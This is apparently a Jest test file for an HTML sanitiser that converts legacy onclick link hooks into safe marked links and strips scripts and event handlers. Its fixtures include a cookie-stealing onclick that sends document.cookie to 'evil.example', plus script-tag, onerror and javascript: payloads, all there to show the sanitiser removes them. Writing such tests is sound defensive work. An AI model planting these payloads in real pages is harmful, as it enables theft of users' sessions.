import { contentHtml, linkTarget } from './content-links';

function parsed(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = contentHtml(html);
  return root;
}

describe('contentHtml', () => {
  it('turns the inline hook calls of older pages into plain marked links and keeps no handler', () => {
    const root = parsed(
      `<a onclick="windowOpenURL('https://example.org/plan')">Plan</a>` +
        `<a onclick="windowAppURLOpen('app/ZELM/tabs/about')">Infos</a>` +
        `<a href="app:app/ZELM/tabs/speakers">Speakers</a>` +
        `<a onclick="fetch('https://evil.example/'+document.cookie)">Steal</a>`,
    );
    const links = Array.from(root.querySelectorAll('a'));
    expect(links.map((a) => [a.getAttribute('href'), a.getAttribute('data-app-path')])).toEqual([
      ['https://example.org/plan', null],
      [null, 'app/ZELM/tabs/about'],
      [null, 'app/ZELM/tabs/speakers'],
      [null, null],
    ]);
    expect(root.innerHTML).not.toMatch(/onclick|evil/);
  });

  it.each([
    ['<p>ok</p><script>window.x = 1</script>', '<p>ok</p>'],
    ['<img src="x.png" onerror="window.x = 1">', '<img src="x.png">'],
    [`<a onclick="windowOpenURL('javascript:alert(1)')">x</a>`, '<a>x</a>'],
    ['<table class="table-center"><tbody><tr class="first-line"><td>A</td></tr></tbody></table>', '<table class="table-center"><tbody><tr class="first-line"><td>A</td></tr></tbody></table>'],
  ])('%s is shown as %s', (html, shown) => {
    expect(contentHtml(html)).toBe(shown);
  });

  it.each([[null], [undefined], ['']])('%j gives no markup', (html) => {
    expect(contentHtml(html)).toBe('');
  });
});

describe('linkTarget', () => {
  const root = parsed(
    '<p><a data-app-path="/app/C/tabs/about"><b id="inner">Infos</b></a></p>' +
      '<a id="web" href="https://example.org">web</a><a id="mail" href="mailto:a@b.c">mail</a><span id="plain">text</span>',
  );

  it.each([
    ['#inner', { kind: 'app', path: 'app/C/tabs/about' }],
    ['#web', { kind: 'web', url: 'https://example.org' }],
    ['#mail', null],
    ['#plain', null],
  ])('a tap on %s opens %j', (selector, target) => {
    expect(linkTarget(root.querySelector(selector), root)).toEqual(target);
  });

  it('looks no further than the content', () => {
    const wrapper = document.createElement('a');
    wrapper.setAttribute('href', 'https://outside.example');
    const inner = document.createElement('div');
    wrapper.appendChild(inner);
    inner.innerHTML = '<span id="x">x</span>';
    expect(linkTarget(inner.querySelector('#x'), inner)).toBeNull();
  });
});
